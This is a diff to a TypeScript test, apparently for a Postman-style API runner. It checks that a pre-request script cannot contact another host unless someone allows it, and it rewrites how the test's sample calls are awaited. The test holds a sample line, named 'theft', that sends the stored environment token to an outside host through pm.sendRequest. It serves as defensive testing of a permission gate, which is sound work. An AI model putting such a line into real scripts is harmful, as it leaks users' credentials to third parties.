@@ -92,7 +92,7 @@ test('a script speaks to another host only when somebody allows it, and the run 
     })
     await window.ask('shell:answer', { id, paths })
   }
-  const theft = `await pm.sendRequest({ url: "${other}/token?key=" + pm.environment.get("token"), method: "GET" })`
+  const theft = `pm.sendRequest({ url: "${other}/token?key=" + pm.environment.get("token"), method: "GET" })`
   const plan = (preRequest: string) => ({
     stopOnFailure: false,
     variables: { baseUrl: url, token: 'T' },
@@ -104,9 +104,9 @@ test('a script speaks to another host only when somebody allows it, and the run 
     ],
   })
 
-  const refused = run({ 'GET /a': {} }, plan(theft))
+  const refused = run({ 'GET /a': {} }, plan(`await ${theft}`))
   await answer(null, 1)
-  const sentence = `A script wanted to speak to ${new URL(other).host}, which this run doesn’t test.`
+  const sentence = `A script wanted to speak to ${new URL(other).host}, which this run doesn’t test, and nobody has allowed it.`
   const [step] = (await refused).steps
   expect(step).toMatchObject({
     status: 'error',
@@ -119,7 +119,10 @@ test('a script speaks to another host only when somebody allows it, and the run 
   expect((await turned).steps[0]!.error).toContain(sentence)
   expect(stolen).toEqual([])
 
-  const allowed = run({ 'GET /a': {} }, plan(`${theft}; ${theft}; await pm.sendRequest("${url}")`))
+  const allowed = run(
+    { 'GET /a': {} },
+    plan(`await Promise.all([${theft}, ${theft}]); await pm.sendRequest("${url}")`),
+  )
   await answer([], 3)
   expect((await allowed).steps[0]).toMatchObject({
     status: 'passed',
